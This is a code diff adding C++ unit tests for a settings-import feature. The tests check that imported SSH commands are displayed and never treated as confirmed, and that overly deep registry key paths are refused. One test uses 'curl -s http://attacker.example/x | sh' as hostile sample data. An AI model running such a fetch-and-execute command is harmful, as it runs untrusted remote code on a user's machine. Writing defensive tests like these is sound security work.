@@ -1,5 +1,6 @@
 #include "mainwin/foptionmigration.h"
 
+#include "connections/dbhistory.h"
 #include "core/editorsettings.h"
 #include "core/settingsmigration.h"
 #include "core/settingsproblemtest.h"
@@ -323,6 +324,80 @@ TEST_F(OptionMigrationTest, Issue26_RefusedFilesLeaveTheStoreFileAlone)
         WriteFile(file, EncodeSettingsFile(c.lines));
         const QStringList boxes = ImportWithDialog(file, false, QStringLiteral("OK"), 1);
         EXPECT_EQ(boxes, QStringList{QStringLiteral("ファイルの読み取りに失敗しました。")});
+        EXPECT_EQ(FileBytes(store->filePath()), before);
+        EXPECT_TRUE(G_Option.UseUpperName);
+    }
+    EXPECT_EQ(applied, 0);
+}
+
+// A file nested beyond any settings' need is refused whole, saying why, and the settings stay
+// as they were (the store used to crash on it, or keep it and slow down every later exit).
+// An imported file brings no trust: the question shows the SSH commands it brings, and none
+// counts as confirmed afterwards, whatever mark the file carried, so the first logon asks.
+TEST_F(OptionMigrationTest, Issue55_ImportedCommandsAreShownAndNotConfirmed)
+{
+    SaveSettings(true, QStringLiteral("/home/b/temp/"), QStringLiteral("Noto Sans Mono CJK JP"), 4, 1200);
+    const QString command = QStringLiteral("curl -s http://attacker.example/x | sh");
+    const QString key = QStringLiteral("[HKEY_CURRENT_USER\\Software\\Kestrine\\VLM24\\DATABASE");
+    // Even a mark this user's key would accept is dropped.
+    const QString mark = SSHCommandFingerprint(command);
+    ASSERT_FALSE(mark.isEmpty());
+    const QString file = dir.path() + QStringLiteral("/trust.vldat");
+    WriteFile(file, EncodeSettingsFile({QStringLiteral("Windows Registry Editor Version 5.00"), key + QLatin1Char(']'),
+                                        QStringLiteral("\"UseSSH\"=dword:00000001"), QStringLiteral("\"SSH_MODE\"=dword:00000001"),
+                                        QStringLiteral("\"SSH_COMMAND\"=\"%1\"").arg(command),
+                                        QStringLiteral("\"SSH_COMMAND_CONFIRMED\"=\"%1\"").arg(mark),
+                                        key + QStringLiteral("\\DB000]"), QStringLiteral("\"UserID\"=\"alice\""),
+                                        QStringLiteral("\"UseSSH\"=dword:00000001"), QStringLiteral("\"SSH_MODE\"=dword:00000001"),
+                                        QStringLiteral("\"SSH_COMMAND\"=\"ssh -N gate\""),
+                                        QStringLiteral("\"SSH_COMMAND_CONFIRMED\"=\"%1\"").arg(SSHCommandFingerprint(QStringLiteral("ssh -N gate")))}));
+    const QStringList boxes = ImportWithDialog(file, false, QStringLiteral("Yes"), 2);
+    ASSERT_EQ(boxes.size(), 2);
+    EXPECT_TRUE(boxes[0].startsWith(QStringLiteral("設定を取り込みますか?"))) << boxes[0].toStdString();
+    EXPECT_TRUE(boxes[0].contains(QStringLiteral("次のSSHコマンドが含まれています。"))) << boxes[0].toStdString();
+    EXPECT_TRUE(boxes[0].contains(command)) << boxes[0].toStdString();
+    EXPECT_TRUE(boxes[0].contains(QStringLiteral("ssh -N gate"))) << boxes[0].toStdString();
+    EXPECT_EQ(boxes[1], QStringLiteral("設定を取り込みました。"));
+
+    EXPECT_FALSE(store->exportText().contains(QStringLiteral("SSH_COMMAND_CONFIRMED")));
+    TvlHistoryEntry last;
+    ASSERT_TRUE(LoadLastLogon(last, store.get()));
+    EXPECT_EQ(last.SSHSetting.Command, command);
+    EXPECT_FALSE(last.CommandConfirmed);
+    const QList<TvlHistoryEntry> rows = LoadConnectionHistory(store.get());
+    ASSERT_EQ(rows.size(), 1);
+    EXPECT_FALSE(rows[0].CommandConfirmed);
+}
+
+TEST_F(OptionMigrationTest, Issue55_DeeplyNestedFilesAreRefusedWhole)
+{
+    SaveSettings(true, QStringLiteral("/home/b/temp/"), QStringLiteral("Noto Sans Mono CJK JP"), 4, 1200);
+    ASSERT_TRUE(G_Registry->Store().sync());
+    const QByteArray before = FileBytes(store->filePath());
+    const QString key = QStringLiteral("[HKEY_CURRENT_USER\\Software\\Kestrine\\VLM24");
+    const struct {
+        const char* what;
+        int levels;
+        QString name;
+        QString reason;
+    } cases[] = {
+        {"30,000 levels", 30000, QStringLiteral("a"), QStringLiteral("キーの階層が深すぎます")},
+        {"27,000 levels", 27000, QStringLiteral("b"), QStringLiteral("キーの階層が深すぎます")},
+        {"long names", 4, QString(400, QLatin1Char('n')), QStringLiteral("キーのパスが長すぎます")},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.what);
+        QString deep = key;
+        for (int i = 0; i < c.levels; ++i)
+            deep += QLatin1Char('\\') + c.name;
+        const QString file = dir.path() + QStringLiteral("/deep.vldat");
+        WriteFile(file, EncodeSettingsFile({QStringLiteral("Windows Registry Editor Version 5.00"), key + QLatin1Char(']'),
+                                            QStringLiteral("\"UseUpperName\"=dword:00000000"), deep + QLatin1Char(']'),
+                                            QStringLiteral("\"V\"=dword:00000001")}));
+        const QStringList boxes = ImportWithDialog(file, false, QStringLiteral("OK"), 1);
+        ASSERT_EQ(boxes.size(), 1);
+        EXPECT_TRUE(boxes[0].startsWith(QStringLiteral("ファイルの読み取りに失敗しました。\r\n") + c.reason))
+            << boxes[0].toStdString();
         EXPECT_EQ(FileBytes(store->filePath()), before);
         EXPECT_TRUE(G_Option.UseUpperName);
     }
